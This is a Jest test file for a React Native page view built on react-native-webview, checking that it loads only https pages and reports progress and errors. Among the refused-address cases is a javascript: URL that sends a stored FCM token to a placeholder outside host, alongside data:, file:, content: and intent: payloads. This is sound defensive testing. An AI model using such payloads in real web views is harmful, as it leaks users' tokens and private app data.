/*
 * Checks what the page view hands to its web view and what it reports back, with
 * react-native-webview replaced by a recorder that draws nothing. The recorder notes every render
 * and, apart from those, every mount, which is how a test tells a new source in the same native
 * view from a new view altogether. Tests drive the view from two sides: through the controller it
 * hands over, and by calling the handlers in its latest props as the native side would. The
 * recording arrays are shared by all tests and emptied before each one.
 */
import { act, render } from '@testing-library/react-native';
import React from 'react';

import { reported, resetReported } from '../../test/fakes/uncaught_reporter';
import { settings } from '../config';
import { PageView, type PageViewController } from './page_view';

// The factory requires the same fake that is imported above, so `reported` is the very list the
// page view's reporter writes to.
jest.mock('./uncaught_reporter', () => require('../../test/fakes/uncaught_reporter'));

interface WebViewCall {
  props: Record<string, unknown>;
}

/**
 * `mounts` keeps the props of each first render, `renders` those of every render; a change of
 * source adds to the second alone.
 */
const mounts: WebViewCall[] = [];
const renders: WebViewCall[] = [];

jest.mock('react-native-webview', () => {
  const { useState } = jest.requireActual<typeof import('react')>('react');
  function WebView(props: Record<string, unknown>) {
    renders.push({ props });
    // A new mount is a new native view, which loads its source.
    useState(() => mounts.push({ props }));
    return null;
  }
  return { WebView };
});

const PAGE = 'https://sitios.example/a';

/**
 * The source each native view was created with, oldest first. A source given to a view later does
 * not appear here; `latestProps` shows that one.
 */
function mountedSources(): unknown[] {
  return mounts.map((mount) => mount.props.source);
}

/**
 * Read this again after each change: handlers taken from an earlier render may belong to a state
 * the view has left.
 */
function latestProps(): Record<string, unknown> {
  const last = renders[renders.length - 1];
  if (!last) throw new Error('The web view was never rendered');
  return last.props;
}

beforeEach(() => {
  mounts.length = 0;
  renders.length = 0;
  resetReported();
  // `refusals` is declared further down, which is fine because the hook runs only once the whole
  // module has been evaluated.
  refusals.length = 0;
});

/**
 * Renders the view and keeps the controller it hands over. Both `rerender` and `load` act on this
 * one rendered tree, so a second entry in `mounts` can only come from the page view replacing its
 * web view.
 */
function viewWithController(url: string = PAGE) {
  let controller: PageViewController | null = null;
  const view = (initialUrl: string) => (
    <PageView
      initialUrl={initialUrl}
      onPageViewCreated={(created) => {
        controller = created;
      }}
      onLoadRefused={(reason) => refusals.push(reason)}
    />
  );
  const rendered = render(view(url));
  return {
    rerender: (next: string) => rendered.rerender(view(next)),
    // `act` lets the state change and its render finish, so the recorded props are up to date when
    // this returns.
    load: (address: string) =>
      act(() => {
        if (!controller) throw new Error('The page view never handed over its controller');
        controller.loadUrl(address);
      }),
  };
}

const refusals: string[] = [];

/** The reasons handed to `onLoadRefused`; a refusal is never reported as uncaught. */
function refusalsLogged(): string[] {
  // Each reading of the refusals also proves that nothing went to the uncaught reporter.
  expect(reported).toEqual([]);
  return refusals;
}

describe('loads', () => {
  it('loads the first address once; a rebuild with another address keeps the page', () => {
    const { rerender } = viewWithController();
    rerender('https://sitios.example/other');
    expect(mountedSources()).toEqual([{ uri: PAGE }]);
    expect(latestProps().source).toEqual({ uri: PAGE });
  });

  // Two loads change the source twice, yet `mounts` stays at one: a remount would lose the back
  // history.
  it('loads another address in the same view, keeping its history and storage', () => {
    const { load } = viewWithController();
    load('https://sitios.example/b');
    load('https://sitios.example/c');
    expect(mounts).toHaveLength(1);
    expect(latestProps().source).toEqual({ uri: 'https://sitios.example/c' });
  });

  // The first load of "/b" only changes the source of the mounted view. The second would leave
  // that source equal and so load nothing, hence a new view: two mounts, the second starting at
  // "/b".
  it('loads the address it was last given afresh, in a new view', () => {
    const { load } = viewWithController();
    load('https://sitios.example/b');
    load('https://sitios.example/b');
    expect(mountedSources()).toEqual([{ uri: PAGE }, { uri: 'https://sitios.example/b' }]);
  });

  // The view was last given `PAGE`, but the load end says it now shows "/followed", as after a
  // link. Asking for that address counts as a reload, so a second view is mounted.
  it('loads the page the view reports on view afresh, whatever it was last given', () => {
    const { load } = viewWithController();
    const followed = 'https://sitios.example/followed';
    act(() => {
      (latestProps().onLoadEnd as (event: object) => void)({ nativeEvent: { url: followed } });
    });
    load(followed);
    expect(mountedSources()).toEqual([{ uri: PAGE }, { uri: followed }]);
  });

  // Here `PAGE` is neither the address last given nor the one on view, so having been the first
  // address does not matter and a plain change of source is enough.
  it('loads the first address again in the same view once the page has moved on', () => {
    const { load } = viewWithController();
    load('https://sitios.example/b');
    act(() => {
      (latestProps().onLoadEnd as (event: object) => void)({
        nativeEvent: { url: 'https://sitios.example/b' },
      });
    });
    load(PAGE);
    expect(mounts).toHaveLength(1);
    expect(latestProps().source).toEqual({ uri: PAGE });
  });
});

describe('addresses the page view refuses', () => {
  // The scheme is named in lower case whatever the address used: "JavaScript:alert(1)" is refused
  // as "javascript:".
  it.each([
    ['a script', 'javascript:fetch("//x.example/?"+localStorage.fcm_token)', 'javascript'],
    ['an inline page', 'data:text/html,<script>alert(1)</script>', 'data'],
    ['a device file', 'file:///data/data/com.vandoril.sitios/', 'file'],
    ['a content provider', 'content://com.vandoril.sitios.files/x', 'content'],
    ['an intent', 'intent://x#Intent;scheme=https;end', 'intent'],
    ['an upper-case script', 'JavaScript:alert(1)', 'javascript'],
    ['cleartext, which this build does not allow', 'http://sitios.example/', 'http'],
  ])(
    '%s: nothing loads, the page stays, the refusal names the scheme and is no error',
    (_case, address, scheme) => {
      const { load } = viewWithController();
      load(address);
      expect(mounts).toHaveLength(1);
      expect(latestProps().source).toEqual({ uri: PAGE });
      expect(refusalsLogged()).toEqual([
        `The page view loads only https pages; refused a "${scheme}:" address`,
      ]);
    },
  );

  // The leading blank is not trimmed before the scheme is looked for, so " javascript:alert(1)"
  // counts as having none.
  it.each([
    ['no scheme', 'sitios.example/a'],
    ['a scheme behind a blank, which a browser would strip', ' javascript:alert(1)'],
    ['the empty address', ''],
  ])('an address with %s is refused', (_case, address) => {
    const { load } = viewWithController();
    load(address);
    expect(latestProps().source).toEqual({ uri: PAGE });
    expect(refusalsLogged()).toEqual([
      'The page view loads only https pages; refused an address without a scheme',
    ]);
  });

  it('a refused first address leaves the view blank and is reported once', () => {
    render(
      <PageView
        initialUrl="javascript:alert(1)"
        onLoadRefused={(reason) => refusals.push(reason)}
      />,
    );
    // The web view is still rendered, just without a source. The single entry expected below shows
    // that the refusal is not repeated by a later render.
    expect(latestProps().source).toBeUndefined();
    expect(refusalsLogged()).toEqual([
      'The page view loads only https pages; refused a "javascript:" address',
    ]);
  });

  it('a build that allows cleartext loads http pages too, and says so when refusing', () => {
    jest.replaceProperty(settings, 'allowsCleartext', true);
    const { load } = viewWithController();
    // The scheme is compared without regard to case, but the address is passed on as written,
    // capitals included.
    load('HTTP://sitios.example/plain');
    expect(latestProps().source).toEqual({ uri: 'HTTP://sitios.example/plain' });
    load('ftp://sitios.example/');
    expect(refusalsLogged()).toEqual([
      'The page view loads only https and http pages; refused a "ftp:" address',
    ]);
  });
});

it('reports starts, ends (failed ones too) and progress in percent', () => {
  const reports: string[] = [];
  render(
    <PageView
      initialUrl={PAGE}
      onPageStarted={(url) => reports.push(`started ${url}`)}
      onPageFinished={(url) => reports.push(`finished ${url}`)}
      onProgress={(progress) => reports.push(`progress ${progress}`)}
    />,
  );
  const props = latestProps() as Record<string, (event: object) => void>;
  const event = (nativeEvent: object) => ({ nativeEvent, preventDefault: jest.fn() });

  // The handlers are called in the order of a load. The web view gives progress as a fraction, so
  // 0.5 must come out as 50. A handler the page view failed to pass would be skipped by `?.` and
  // show up as a missing report.
  props.onLoadStart?.(event({ url: PAGE }));
  props.onLoadProgress?.(event({ url: PAGE, progress: 0.5 }));
  props.onLoadEnd?.(event({ url: PAGE }));
  const failure = event({ url: PAGE, description: 'net::ERR' });
  props.onError?.(failure);

  expect(reports).toEqual([`started ${PAGE}`, 'progress 50', `finished ${PAGE}`]);
  // The platform's own error page stays instead of the library's replacement view.
  expect(failure.preventDefault).toHaveBeenCalled();
});

describe('a main-page load that fails', () => {
  // As the library hands them over: Android's error code and its net:: text, or for a certificate
  // the certificate's error (android.net.http.SslError) behind the library's "SSL error: ".
  const errorOf = (code: number, description: string) => ({
    nativeEvent: {
      url: PAGE,
      code,
      description,
      loading: false,
      title: '',
      canGoBack: false,
      canGoForward: false,
      lockIdentifier: 0,
    },
    preventDefault: jest.fn(),
  });

  // The error code alone does not decide the reason: the first two rows share -2, and only the
  // text separates "offline" from "unreachable". A certificate error and a failed handshake both
  // end as "untrusted", though their codes and texts differ in form.
  it.each([
    ['no connection', -2, 'net::ERR_INTERNET_DISCONNECTED', 'offline'],
    ['an unknown host', -2, 'net::ERR_NAME_NOT_RESOLVED', 'unreachable'],
    ['a refused connection', -6, 'net::ERR_CONNECTION_REFUSED', 'unreachable'],
    ['no answer', -8, 'net::ERR_TIMED_OUT', 'unreachable'],
    [
      'an untrusted certificate',
      3,
      'SSL error: The certificate authority is not trusted',
      'untrusted',
    ],
    ['an expired certificate', 1, 'SSL error: The certificate has expired', 'untrusted'],
    ['a failed handshake', -11, 'net::ERR_SSL_PROTOCOL_ERROR', 'untrusted'],
  ])('%s is reported with its address and reason', (_name, code, description, reason) => {
    const failures: object[] = [];
    render(<PageView initialUrl={PAGE} onLoadFailed={(failure) => failures.push(failure)} />);
    const error = errorOf(code, description);
    act(() => (latestProps().onError as (event: object) => void)(error));
    expect(failures).toEqual([{ url: PAGE, reason }]);
    expect(error.preventDefault).toHaveBeenCalled();
  });

  it('a view whose renderer is gone is made anew on the page it was on', () => {
    const followed = 'https://sitios.example/b';
    render(<PageView initialUrl={PAGE} />);
    act(() =>
      (latestProps().onLoadEnd as (event: object) => void)({ nativeEvent: { url: followed } }),
    );
    // One mount so far: the load end by itself replaces nothing, so the second mount below comes
    // from the lost renderer. It starts at "/b", the page on view, and not at `initialUrl`;
    // `didCrash: false` shows that this holds without a crash too.
    expect(mounts).toHaveLength(1);
    act(() =>
      (latestProps().onRenderProcessGone as (event: object) => void)({
        nativeEvent: { url: followed, didCrash: false },
      }),
    );
    expect(mountedSources()).toEqual([{ uri: PAGE }, { uri: followed }]);
  });
});
